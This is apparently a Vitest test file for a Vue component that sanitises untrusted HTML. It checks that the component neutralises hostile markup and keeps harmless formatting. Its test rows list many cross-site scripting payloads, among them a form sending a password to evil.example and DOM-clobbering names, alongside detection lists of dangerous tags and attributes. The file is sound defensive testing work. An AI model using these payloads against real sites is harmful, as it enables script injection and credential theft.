// @vitest-environment jsdom
// DOMPurify trusts only a standards-conforming DOM, so these run under jsdom.
import { afterEach, describe, expect, it } from 'vitest';
import { mount, type VueWrapper } from '@vue/test-utils';
import { Window as HappyWindow } from 'happy-dom';
import SafeHtml from './SafeHtml.vue';
import { createSanitizer, htmlToText } from './sanitize';

/**
 * The wrapper that render mounted last. The hook below unmounts it, and a test that changes props
 * reaches the component through it.
 */
let mounted: VueWrapper | undefined;
// The content is attached to the document itself, so without this unmount its ids would still be
// found by a later test that searches the whole document.
afterEach(() => {
  mounted?.unmount();
  mounted = undefined;
});

/**
 * Mounts SafeHtml in the document body and returns its root element. Call it once per test:
 * mounted holds a single wrapper, so an earlier one would be overwritten and never unmounted.
 * Without a tag the component falls back to its own default, which a test below sees as a DIV.
 */
function render(html: string | null | undefined, tag?: string): HTMLElement {
  mounted = mount(SafeHtml, { props: { html, tag }, attachTo: document.body });
  return mounted.element as HTMLElement;
}

/**
 * Matched against the full attribute name, so xlink:href needs an entry of its own beside href.
 */
const URL_ATTRS = ['href', 'src', 'xlink:href', 'action', 'formaction', 'srcdoc', 'data', 'poster', 'background'];
/**
 * Each of these counts as a find by its mere presence, whatever its attributes. The names are in
 * lower case because localName gives them so for HTML elements.
 */
const ACTIVE_TAGS = ['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'option', 'style', 'svg', 'math', 'base', 'meta', 'link'];
// Inline formatting that cannot draw over the app, fetch anything or break dark mode.
const HARMLESS_STYLE = /^(text-align|vertical-align|font-weight|font-style|text-decoration(-line)?|(min-|max-)?(width|height)|(margin|padding)(-(top|right|bottom|left))?)$/;

/** The declarations of a style attribute that are not harmless formatting. */
function harmfulStyle(style: string): string[] {
  // The split takes no notice of quotes, which errs on the strict side. In font-family:
  // 'x;position:fixed' it makes two declarations, and both are reported: one for font-family, the
  // other for position.
  return style
    .split(';')
    .filter((d) => d.trim() !== '')
    .filter((d) => {
      const [property = '', value = ''] = d.split(':').map((part) => part.trim());
      // Both halves have to pass: the whole property name must be on the list, and the value may
      // hold no bracket, slash, backslash, quote or the word color. So width: 50% passes, while
      // width: expression(alert(1)) is reported for its brackets although width is listed.
      return !HARMLESS_STYLE.test(property) || /[()\\/'"]|color/i.test(value);
    });
}

/** Everything in the rendered tree that could run code, load a frame or submit input. */
function activeParts(root: Element): string[] {
  // Finds are collected as short texts such as p[onclick], not as a yes or no, so that a failed
  // comparison with the empty list names what was left in the tree.
  const found: string[] = [];
  // querySelectorAll returns descendants only, so the root is put in front to be checked by the
  // same rules.
  for (const el of [root, ...root.querySelectorAll('*')]) {
    const tag = el.localName;
    if (ACTIVE_TAGS.includes(tag)) found.push(`<${tag}>`);
    for (const attr of el.attributes) {
      // Every name that begins with "on" is a find, so new event attributes need no list here.
      if (/^on/i.test(attr.name)) found.push(`${tag}[${attr.name}]`);
      if (attr.name === 'style' && harmfulStyle(attr.value).length > 0) found.push(`${tag}[style=${attr.value}]`);
      // Browsers expose some named elements as properties of document and window, so a picture
      // named cookie could hide document.cookie. The prefix rules such clashes out, and an id or
      // name without it is therefore a find.
      if ((attr.name === 'id' || attr.name === 'name') && !attr.value.startsWith('user-content-')) found.push(`${tag}[${attr.name}=${attr.value}]`);
      // Blanks go before the test because URL parsing drops tabs and line breaks inside a scheme.
      // The parser has already turned the entity &#x09; into a tab, so "jav", tab, "ascript:" is
      // seen as javascript: here.
      if (URL_ATTRS.includes(attr.name) && /^\s*(javascript|vbscript|data:text\/html)/i.test(attr.value.replace(/\s/g, ''))) {
        found.push(`${tag}[${attr.name}=${attr.value}]`);
      }
    }
  }
  return found;
}

describe('SafeHtml with hostile markup', () => {
  it.each([
    ['a script tag', '<p>Hello</p><script>window.__pwned = 1</script>', 'Hello'],
    ['an onerror picture', '<img src="x" onerror="window.__pwned = 1">', ''],
    ['a javascript: link', '<a href="javascript:alert(1)">Open</a>', 'Open'],
    ['a javascript: link with blanks and entities', '<a href=" jav&#x09;ascript:alert(1)">Open</a>', 'Open'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe><p>after</p>', 'after'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>', ''],
    ['an svg with onload', '<svg onload="window.__pwned = 1"><circle r="4"/></svg><p>text</p>', 'text'],
    ['an svg link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', ''],
    ['a form posting away', '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>', ''],
    ['a button with formaction', '<button formaction="javascript:alert(1)">Go</button>', ''],
    ['an event handler on harmless markup', '<p onclick="window.__pwned = 1" onmouseover="x()">Tap</p>', 'Tap'],
    ['an object and an embed', '<object data="javascript:alert(1)"></object><embed src="x.swf">', ''],
    ['a style sheet hiding the app', '<style>ion-app{display:none}</style><p>ok</p>', 'ok'],
    ['an overlay drawn by inline style', '<div style="position:fixed;inset:0;z-index:99999">Sign in again</div>', 'Sign in again'],
    ['a base address hijack', '<base href="https://evil.example/"><a href="/x">x</a>', 'x'],
    ['mutation-based markup', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ''],
    ['a data: HTML link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', 'x'],
    ['an image-map link to javascript:', '<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:alert(1)"></map><p>map</p>', 'map'],
    ['a style sheet after the text', '<p>ok</p><style>.safe-html ~ * { display: none }</style>', 'ok'],
    ['a select of the user', '<p>Pick</p><select name="country"><option>Corvath</option></select>', 'Pick'],
    ['a text area asking for input', '<p>Tell us</p><textarea name="password">type here</textarea>', 'Tell us'],
    ['an overlay that keeps a harmless property', '<div style="width:100%;position:fixed;top:0;left:0;z-index:2147483647">Log in</div>', 'Log in'],
    ['a background that runs code', '<p style="background:url(javascript:alert(1))">a</p>', 'a'],
    ['a background picture that reports the reader', '<p style="background-image: url(\'https://tracker.example/p.gif\')">a</p>', 'a'],
    ['a width that runs code in old engines', '<p style="width: expression(alert(1))">a</p>', 'a'],
    ['a url() hidden by an escape', '<p style="width: \\75 rl(https://tracker.example/)">a</p>', 'a'],
    ['a comment that splits a property', '<p style="posi/**/tion: fixed; wid/**/th: 1px">a</p>', 'a'],
    ['a declaration smuggled in a quoted value', '<p style="font-family: \'x;position:fixed\'">a</p>', 'a'],
    ['colours that break dark mode', '<p style="color: #000; background-color: #fff; text-decoration: underline red">a</p>', 'a'],
    ['a binding of old engines', '<p style="-moz-binding: url(x.xml#y); behavior: url(x.htc)">a</p>', 'a'],
    ['an id of the app and a name shadowing the document', '<div id="app">x</div><img name="cookie" src="/upload/a.svg"><a name="getElementById">y</a>', 'x'],
  ])('renders %s inert', (_name, html, text) => {
    const el = render(html);
    expect(activeParts(el)).toEqual([]);
    // This guards the other direction: a component that threw everything away would pass the check
    // above, but not the rows whose words have to remain.
    expect(el.textContent.trim()).toContain(text);
    // A check on what ran, not on what is left: several rows set this flag from a script or
    // handler, which could have run even if its element were removed afterwards.
    expect((window as unknown as Record<string, unknown>).__pwned).toBeUndefined();
  });
});

describe('SafeHtml with harmless markup', () => {
  it.each([
    ['formatting', '<p>Plain <strong>bold</strong> <em>slanted</em> <u>under</u> <br>next</p>'],
    ['headings', '<h2>Admission</h2><h3>Dates</h3>'],
    ['lists', '<ul><li>one</li><li>two</li></ul><ol><li>first</li></ol>'],
    [
      'a table',
      '<table><thead><tr><th>Level</th><th>Interview</th></tr></thead><tbody><tr><td>Bachelor</td><td>20 minutes</td></tr></tbody></table>',
    ],
    ['a quotation', '<blockquote>Study here.</blockquote>'],
  ])('keeps %s as it is', (_name, html) => {
    // The comparison is exact, so the rows are written the way the parser writes them back. The
    // table names its tbody for that reason: HTML parsing adds one where it is left out, and the
    // texts would differ.
    expect(render(html).innerHTML).toBe(html);
  });

  it.each([
    ['an outside address', 'https://example.org/corvath/programmes'],
    ['an address of the app', '/registrationEnrollee/'],
    ['a mail address', 'mailto:office@corvath.test'],
  ])('keeps a link to %s and opens it outside the app', (_name, href) => {
    // The link brings its own target and rel with the opposite meaning, so the test shows that
    // they are overwritten and not merely filled in where they are absent.
    const link = render(`<p>See <a href="${href}" target="_self" rel="opener">the page</a>.</p>`).querySelector('a');
    expect(link?.textContent).toBe('the page');
    expect(link?.getAttribute('href')).toBe(href);
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('opens the links of an image map outside the app, like other links', () => {
    const el = render(
      '<img src="/upload/campus.svg" alt="Campus" usemap="#campus"><map name="campus">' +
        '<area shape="rect" coords="0,0,50,50" href="https://example.org/library" alt="Library" target="_top">' +
        '<area shape="rect" coords="50,0,99,50" alt="Lawn" target="_top"></map>',
    );
    const [library, lawn] = [...el.querySelectorAll('area')];
    expect(library?.getAttribute('href')).toBe('https://example.org/library');
    expect(library?.getAttribute('target')).toBe('_blank');
    expect(library?.getAttribute('rel')).toBe('noopener noreferrer');
    // The lawn has no address and so opens nothing: its _top is taken away, and no _blank is put
    // in its place.
    expect(lawn?.hasAttribute('target')).toBe(false);
  });

  // The expected texts also fix the form in which a style is written back: lower-case property
  // names, one blank after each colon, and a semicolon and blank between declarations. An editor's
  // "TEXT-ALIGN: Right !important" thus becomes "text-align: right", without its priority.
  it.each([
    ['centred text', '<p style="text-align:center">x</p>', 'text-align: center'],
    ['a picture width', '<img src="/upload/a.svg" style="width: 50%; max-width:400px; height:auto">', 'width: 50%; max-width: 400px; height: auto'],
    ['a table cell', '<table><tbody><tr><td style="vertical-align: middle; padding: 4px 8px; width: 12em">x</td></tr></tbody></table>', 'vertical-align: middle; padding: 4px 8px; width: 12em'],
    ['bold, slanted and underlined spans', '<span style="font-weight: 700; font-style: italic; text-decoration: underline">x</span>', 'font-weight: 700; font-style: italic; text-decoration: underline'],
    ['margins, also negative and automatic', '<div style="margin: 0 auto; margin-top: -4px; padding-left: 1.5em">x</div>', 'margin: 0 auto; margin-top: -4px; padding-left: 1.5em'],
    ['an editor\'s capitals and !important', '<p style="TEXT-ALIGN: Right !important">x</p>', 'text-align: right'],
    ['only the harmless part of a mixed style', '<p style="color:#333;text-align:justify;position:absolute;top:0;font-weight:bold">x</p>', 'text-align: justify; font-weight: bold'],
  ])('keeps the harmless inline formatting of %s', (_name, html, style) => {
    // If the whole style had been dropped, no element would match, styled would be undefined and
    // the comparison would fail.
    const [styled] = [...render(html).querySelectorAll('[style]')];
    expect(styled?.getAttribute('style')).toBe(style);
  });

  // Each value beside a harmless declaration, so that only the value at fault goes.
  it.each([
    ['a colour name in the decoration shorthand', 'text-decoration: underline red'],
    ['a hex colour in the decoration shorthand', 'text-decoration: line-through #c00'],
    ['a colour function in the decoration shorthand', 'text-decoration: underline rgb(255, 0, 0)'],
    ['a colour before the line in the decoration shorthand', 'text-decoration: blue overline'],
    ['a style and a colour in the decoration shorthand', 'text-decoration: underline wavy currentcolor'],
    ['a variable as a margin', 'margin: var(--ion-safe-area-top)'],
    ['a variable among margin lengths', 'margin: 0 var(--x)'],
    ['a calculated side margin', 'margin-left: calc(100% - 10px)'],
    ['a calculated padding', 'padding: calc(1em + 2px)'],
    ['a variable as a side padding', 'padding-top: var(--gap, 4px)'],
    ['an address as a margin', 'margin-bottom: url(https://tracker.example/m.gif)'],
    ['an address among padding lengths', 'padding: 4px url(x.png)'],
  ])('drops %s and keeps the rest of the style', (_name, declaration) => {
    // The declaration under test stands between two harmless ones. Losing the text-align before it
    // or the font-weight after it would both show, so a filter that stops at the first bad value
    // fails as well.
    const [styled] = [...render(`<p style="text-align: center; ${declaration}; font-weight: bold">x</p>`).querySelectorAll('[style]')];
    expect(styled?.getAttribute('style')).toBe('text-align: center; font-weight: bold');
  });

  it('prefixes ids and names, so that the content cannot take those of the app', () => {
    const el = render('<h2 id="app">Admission</h2><a name="top">Top</a>');
    expect(el.querySelector('h2')?.id).toBe('user-content-app');
    expect(el.querySelector('a')?.getAttribute('name')).toBe('user-content-top');
    // The rendered content is part of this document, so the lookup would find the heading if its
    // id were still "app".
    expect(document.getElementById('app')).toBeNull();
  });

  it('keeps an anchor without an address as a plain anchor', () => {
    const anchor = render('<a name="top" target="_top">Top</a>').querySelector('a');
    // As with the lawn area above, a target is kept off an element that has no address.
    expect(anchor?.hasAttribute('target')).toBe(false);
    expect(anchor?.textContent).toBe('Top');
  });

  it('keeps a picture with its address and text, loaded lazily', () => {
    const img = render('<p><img src="/upload/about/1-detail.svg" alt="The main building" width="800" height="450"></p>').querySelector('img');
    expect(img?.getAttribute('src')).toBe('/upload/about/1-detail.svg');
    expect(img?.getAttribute('alt')).toBe('The main building');
    expect(img?.getAttribute('width')).toBe('800');
    // The source has no loading attribute, so this one must have been added during rendering.
    expect(img?.getAttribute('loading')).toBe('lazy');
  });

  it.each([
    ['nothing', undefined],
    ['null', null],
    ['the empty text', ''],
    // A server that sends another kind of value where its HTML belongs.
    ['an object', { html: '<p>x</p>' }],
    ['a list', ['<p>x</p>']],
    ['a boolean', true],
  ])('renders an empty element for %s', (_name, html) => {
    // The cast only satisfies the type checker. At run time the object, the list and the boolean
    // reach the component as they are.
    const el = render(html as string);
    expect(el.tagName).toBe('DIV');
    expect(el.innerHTML).toBe('');
  });

  it('writes out a number that stands where the HTML belongs', () => {
    // Numbers are the exception among values that are not text: 17 is shown as its digits, where
    // the object, list and boolean above give an empty element.
    expect(render(17 as unknown as string).textContent).toBe('17');
  });

  it('renders in the element it is asked for', () => {
    // The pattern leaves room for attributes the component puts on its root, and fixes only the
    // tag and the content.
    expect(render('<b>x</b>', 'section').outerHTML).toMatch(/^<section[^>]*><b>x<\/b><\/section>$/);
  });

  it('renders the new HTML when it changes', async () => {
    render('<p>first</p>');
    // render has set mounted, hence the non-null mark. The new HTML goes to the same component
    // instance and carries a handler, so the test covers the update and not just the first
    // drawing.
    await mounted!.setProps({ html: '<p>second <img src="x" onerror="alert(1)"></p>' });
    expect(mounted!.element.innerHTML).toBe('<p>second <img src="x" loading="lazy" decoding="async"></p>');
  });
});

describe('without a working sanitiser', () => {
  it('never trusts a DOMPurify that cannot sanitise', () => {
    // A window without a DOM implementation: DOMPurify would hand its input back unchanged.
    const bare = createSanitizer({} as Window & typeof globalThis);
    expect(bare.supported).toBe(false);
    // Throwing matters as much as the flag: a caller that never looks at supported still gets no
    // markup back.
    expect(() => bare.sanitize('<img src=x onerror=alert(1)>')).toThrow();
  });

  it('does not trust DOMPurify in a DOM where it keeps hostile markup', () => {
    // happy-dom parses unlike a browser, and DOMPurify there lets handlers and scripts through.
    const odd = createSanitizer(new HappyWindow() as unknown as Window & typeof globalThis);
    // This window does have a DOM, unlike the empty object above, so the presence of one must not
    // be enough to make supported true.
    expect(odd.supported).toBe(false);
  });

  it('trusts DOMPurify in a standards-conforming DOM', () => {
    // The counterpart of the two tests above, which a createSanitizer that always answered false
    // would pass.
    expect(createSanitizer(window).supported).toBe(true);
  });

  // The rows fix the separators: paragraphs and list items are parted by one line break, table
  // cells by one blank, and nothing is left over at either end.
  it.each([
    ['drops markup and script bodies', '<p>Hello <b>world</b></p><script>alert("x")</script>', 'Hello world'],
    ['keeps paragraphs and list items apart', '<p>one</p><ul><li>two</li><li>three</li></ul>', 'one\ntwo\nthree'],
    ['keeps table cells apart', '<table><tr><td>Bachelor</td><td>20 minutes</td></tr></table>', 'Bachelor 20 minutes'],
    ['decodes the common entities', '<p>R&amp;D &lt;lab&gt; &quot;open&quot;</p>', 'R&D <lab> "open"'],
  ])('reads the text: %s', (_name, html, text) => {
    // The result is plain text and not HTML: the escaped brackets around "lab" come out as real
    // ones, so putting it back into markup would turn the word into a tag.
    expect(htmlToText(html)).toBe(text);
  });
});
